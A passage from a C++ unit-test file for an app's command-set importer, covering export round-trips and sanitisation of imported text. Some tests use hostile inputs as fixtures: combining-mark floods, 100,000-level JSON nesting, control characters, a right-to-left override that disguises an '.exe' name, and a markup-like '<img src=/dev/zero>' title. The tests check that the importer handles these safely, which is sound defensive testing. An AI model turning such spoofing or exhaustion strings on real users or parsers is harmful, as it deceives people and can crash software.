    ASSERT_TRUE(none);
    EXPECT_TRUE(none->set.items.empty());
    EXPECT_TRUE(none->actions.empty());
    EXPECT_FALSE(import(file("[]", R"([{"ref": "a1", "name": "X", "kind": "url",
                                       "payload": "ftp://x"}])")));
}

// An exported set read back gives the same set and commands once ids are mapped back. Commands
// come back in order of first use (idB, idA, idC), and values already in range, such as the
// keystroke's modifiers and layout and a ~/Applications app path, pass unchanged.
TEST(AppSetImport, ExportedSetsComeBackTheSame) {
    const Importer import;
    const std::vector<CustomAction> actions = {
        CustomAction(idA, "Docs", "link", CustomActionKind::url, "https://example.com/a", {},
                     false),
        CustomAction(idB, "Keys", "keyboard", CustomActionKind::keystroke,
                     Keystroke(40, 0x900, "key 40", import.layoutID).payload(), "com.example.Notes",
                     false, 10),
        CustomAction(idC, "Tool", "gear", CustomActionKind::app, "~/Applications/Tool.app", {},
                     false, 10),
    };
    const AppSet set{
        "com.example.Notes",
        "Notes",
        {AppSetItem(idD, {{"View", "Zoom In"}, {"View", "Enlarge"}}, {}, "Big", "star"),
         AppSetItem(UUID::random(), {}, idB, {}, {}),
         AppSetItem(UUID::random(), {{std::string(PresetKeys::pathMarker), "Reload"}}, {}, {}, {}),
         AppSetItem(UUID::random(), {}, idA, "Read", {}),
         AppSetItem(UUID::random(), {}, idC, {}, "bolt")},
        false};
    auto imported = import(stringFromData(AppSetTransfer::exportSet(set, actions)));
    ASSERT_TRUE(imported) << imported.error().message();
    ASSERT_EQ(imported->set.items.size(), set.items.size());
    ASSERT_EQ(imported->actions.size(), 3u);
    // Equal once the new ids are mapped back to the old ones.
    std::map<UUID, UUID> oldID = {{imported->actions[0].id, idB},
                                  {imported->actions[1].id, idA},
                                  {imported->actions[2].id, idC}};
    AppSet back = imported->set;
    for (std::size_t i = 0; i < back.items.size(); ++i) {
        back.items[i].id = set.items[i].id;
        if (back.items[i].action) {
            back.items[i].action = oldID.at(*back.items[i].action);
        }
    }
    EXPECT_EQ(back, set);
    for (auto action : imported->actions) {
        action.id = oldID.at(action.id);
        auto original = std::find_if(actions.begin(), actions.end(),
                                     [&](const CustomAction& a) { return a.id == action.id; });
        EXPECT_EQ(action, *original) << action.name;
    }
}

TEST(AppSetImport, HostileTextsAndNestingAreReadSafely) {
    const Importer import;
    // A run of combining marks in every text the import normalises or counts.
    std::string marks = "Z";
    // The marks follow one letter, so the label and the menu title each stay one character long
    // and pass their length limits.
    while (marks.size() < 80'000) {
        marks += "\u0300\u0316";
    }
    const std::string keystroke = R"({"keyCode": 40, "label": )" + literal(marks) + "}";
    auto result =
        import(file(R"([{"action": "k", "label": )" + literal(marks) +
                        R"(, "paths": null}, {"paths": [["View", )" + literal(marks) + "]]}]",
                    R"([{"ref": "k", "name": "Keys", "kind": "keystroke", "payload": )" +
                        literal(keystroke) + "}]"));
    // A null paths member counts as absent, so the first button is a command button and both
    // buttons come in.
    ASSERT_TRUE(result) << result.error().message();
    EXPECT_EQ(result->set.items.size(), 2u);

    // Nesting deeper than outside JSON may go, even in a member that is not read, is no file of
    // ours; up to that depth an unknown member is ignored.
    auto nest = [&](int depth) {
        return import(file("[]", "[]",
                           R"("deep": )" + std::string(static_cast<std::size_t>(depth), '[') +
                               std::string(static_cast<std::size_t>(depth), ']') + ", "));
    };
    // 100,000 levels in a member that is never read still makes the text no file of ours, while
    // one level under maxDepth is accepted.
    EXPECT_EQ(nest(100'000).error(), ImportError::notAVuviduzoFile());
    EXPECT_TRUE(nest(Json::maxDepth - 1));
}

TEST(AppSetImport, NamesFromTheFileAreOneCleanLine) {
    const Importer import;
    // Control characters and an override that reverses what follows, in the app's name and in
    // a command's: the alerts, the strip and the settings show what is left.
    const std::string hidden = std::string("Report") + '\0' + "\a\x1B\u202Egnp.exe";
    auto result = import(file(R"([{"action": "a1"}, {"paths": [["File", "<img src=/dev/zero>"]]}])",
                              R"([{"ref": "a1", "kind": "url", "payload": "https://example.com", )"
                              R"("name": )" +
                                  literal(hidden) + "}]",
                              R"("appName": )" + literal(hidden) + ", "));
    ASSERT_TRUE(result) << result.error().message();
    EXPECT_EQ(result->set.appName, "Reportgnp.exe");
    EXPECT_EQ(result->actions.at(0).name, "Reportgnp.exe");
    EXPECT_EQ(result->set.items.at(1).paths.at(0), (Path{"File", "<img src=/dev/zero>"}))
        << "a title that looks like markup is a title: the views show it as text";

    // A kind is cleaned the same way before it is quoted in the error: the override and BEL are
    // removed and the line break becomes a space.
    EXPECT_EQ(import.message(file(R"([{"action": "a1"}])",
                                  R"([{"ref": "a1", "name": "N", "kind": "\u202Eurl\n\u0007x"}])")),
              "The set cannot be imported: unknown custom command type “url x”.");
}

// oneLine trims the ends and turns LF, U+2028 and U+0085 into one space each, CR then LF into two,
// and keeps tabs. containsControlCharacter also counts format characters such as the soft hyphen
// and the unit separator that starts the key marker path, but not the angle quotes.
TEST(AppSetImport, OneLineAndControlCharacters) {
    struct Case {
        const char* in;
        const char* out;
    };
    for (const auto& c :
         {Case{"  a\nb  ", "a b"}, Case{"a\r\nb", "a  b"}, Case{"a\u2028b\u0085c", "a b c"},
          Case{"\n\n", ""}, Case{"a\tb", "a\tb"}}) {
        EXPECT_EQ(AppSetTransfer::oneLine(c.in), c.out) << c.in;
    }
    EXPECT_TRUE(AppSetTransfer::containsControlCharacter(std::string("a\0b", 3)));
    EXPECT_TRUE(AppSetTransfer::containsControlCharacter("a\u00ADb"));  // soft hyphen, Cf
    EXPECT_TRUE(
        AppSetTransfer::containsControlCharacter("\x1F"
                                                 "keys"));
    EXPECT_FALSE(AppSetTransfer::containsControlCharacter("Zoom In ‹›"));
}

}  // namespace
}  // namespace vz
